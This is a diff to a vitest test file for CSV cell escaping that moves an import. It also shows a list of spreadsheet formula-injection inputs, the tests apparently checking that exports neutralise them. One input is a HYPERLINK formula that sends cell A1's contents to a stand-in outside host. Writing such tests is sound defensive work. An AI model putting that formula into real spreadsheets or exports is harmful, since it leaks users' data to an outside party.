@@ -1,6 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import { cellText, safeCell } from './csv_cells';
-import { planImport, productsCsv, readProductCsv, refusedCsv } from './product_csv';
+import { productsCsv, readProductCsv, refusedCsv } from './product_csv';
+import { planImport } from './product_import_plan';
 
 const FORMULAS = ['=HYPERLINK("http://contoh.example/?d="&A1,"Klik")', '+62 812 3456', '-1+1', '@SUM(A1:A9)', '\t=1+1', '\r=1+1'];
 
